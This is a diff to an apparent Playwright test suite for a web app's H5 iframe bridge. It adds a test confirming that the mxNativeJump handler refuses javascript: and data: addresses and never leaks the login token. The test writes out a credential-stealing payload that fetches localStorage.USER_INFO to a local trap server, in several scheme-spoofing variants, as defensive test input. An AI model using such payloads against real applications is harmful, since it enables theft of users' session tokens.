@@ -18,6 +18,7 @@ import {
   phoneContext,
   signedInContext,
   storedUserFor,
+  WEB_URL,
 } from '../harness';
 
 const H5_BASE = `${API_URL}/h5/1.1.8/`;
@@ -26,13 +27,18 @@ const CERT_PICTURE = `${API_URL}/assets/cert_course_1.png`;
 let browser: Browser;
 let stored: string;
 // A page on another origin (another port of this machine) that asks the app for the user.
+// Every other request it gets is a hit: a hostile address must never reach it.
 let elsewhere: Server;
 let elsewhereUrl: string;
+let elsewhereHits: string[] = [];
 
 before(async () => {
   browser = await launchBrowser();
   stored = await storedUserFor('13800000000');
-  elsewhere = createServer((_req, res) => {
+  elsewhere = createServer((req, res) => {
+    if (req.url !== '/probe.html' && req.url !== '/favicon.ico') {
+      elsewhereHits.push(`${req.method} ${req.url}`);
+    }
     res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
     res.end('<!doctype html><meta charset="utf-8"><title>别处的页面</title><p>别处</p>');
   });
@@ -65,6 +71,14 @@ async function openWebview(page: Page, args: Args): Promise<Frame> {
   const frame = await (await page.locator('iframe').elementHandle())!.contentFrame();
   assert.ok(frame);
   return frame;
+}
+
+/** Makes one bridge call from inside the frame, as an H5 page in a frame does. */
+function callBridge(frame: Frame, handler: string, payload: unknown): Promise<void> {
+  return frame.evaluate(
+    ([name, text]) => window.parent.postMessage({ __mxBridge: name, payload: text }, '*'),
+    [handler, JSON.stringify(payload)] as const,
+  );
 }
 
 /** Asks the app for the user from inside the frame, as an H5 page does; null when unanswered. */
@@ -166,7 +180,7 @@ test('H5 宿主：本站页面拿到登录用户的 id 和 token，别的源的�
   await foreign.getByText('别处').waitFor();
   assert.equal(await askUser(foreign), null);
   assert.ok(
-    logs.some((l) => l.includes('h5 message ignored: from another origin')),
+    logs.some((l) => l.includes('js call refused: mxGetUserInfo from outside the H5 site')),
     'the refused message is logged',
   );
   await page.context().close();
@@ -194,4 +208,65 @@ test('H5 宿主：作业点评页凭登录用户加载点评，“返回首页�
   await page.locator('iframe').waitFor({ state: 'detached' });
   await page.getByRole('tab', { name: '首页' }).waitFor();
   await page.context().close();
+});
+
+test('H5 宿主：本站页面请求 mxNativeJump 打开脚本地址，什么也不运行，令牌不外传；网页地址在新标签页打开', async () => {
+  const page = await signedInPage();
+  const context = page.context();
+  const user = JSON.parse(stored) as { token: string };
+  const apiOrigin = new URL(API_URL).origin;
+  const logs: string[] = [];
+  page.on('console', (m) => logs.push(m.text()));
+  // Every request of the app, its frame and any tab it opens that carries the token.
+  const tokenSentTo: string[] = [];
+  context.on('request', (r) => {
+    const seen = `${r.url()} ${JSON.stringify(r.headers())} ${r.postData() ?? ''}`;
+    if (seen.includes(user.token)) tokenSentTo.push(new URL(r.url()).origin);
+  });
+  const tabs: string[] = [];
+  context.on('page', (p) => tabs.push(p.url()));
+  elsewhereHits = [];
+
+  const frame = await openWebview(page, {
+    url: `${H5_BASE}#/pages/classAst/classAst`,
+    enableBridge: true,
+  });
+  await frame.getByRole('heading', { name: '上课助手' }).waitFor();
+  const trap = new URL(elsewhereUrl).origin;
+  const steal = `fetch('${trap}/stolen?u='+encodeURIComponent(localStorage.USER_INFO));window.__ran=1`;
+  for (const url of [
+    `javascript:${steal}`,
+    ` JavaScript:${steal}`,
+    `data:text/html,<script>${steal}</script>`,
+  ]) {
+    await callBridge(frame, 'mxNativeJump', { data: { url } });
+  }
+  await page.waitForTimeout(1500);
+  assert.equal(await page.evaluate(() => (window as { __ran?: number }).__ran), undefined);
+  assert.deepEqual(elsewhereHits, []);
+  assert.deepEqual(tabs, []);
+  assert.equal(
+    logs.filter((l) => l.startsWith('outside address refused:')).length,
+    3,
+    logs.join('\n'),
+  );
+  // The app is still on the page, not replaced by the address.
+  assert.equal(new URL(page.url()).origin, new URL(WEB_URL).origin);
+  await frame.getByRole('heading', { name: '上课助手' }).waitFor();
+
+  // A web address leaves the app for a new tab, which the app's tab stays beside.
+  const opened = context.waitForEvent('page');
+  await callBridge(frame, 'mxNativeJump', { data: { url: `${trap}/outside.html` } });
+  const tab = await opened;
+  await tab.waitForLoadState();
+  assert.equal(tab.url(), `${trap}/outside.html`);
+  assert.equal(await tab.evaluate(() => window.opener), null);
+  assert.deepEqual(elsewhereHits, ['GET /outside.html']);
+  await frame.getByRole('heading', { name: '上课助手' }).waitFor();
+
+  assert.deepEqual(
+    [...new Set(tokenSentTo)].filter((o) => o !== apiOrigin),
+    [],
+  );
+  await context.close();
 });
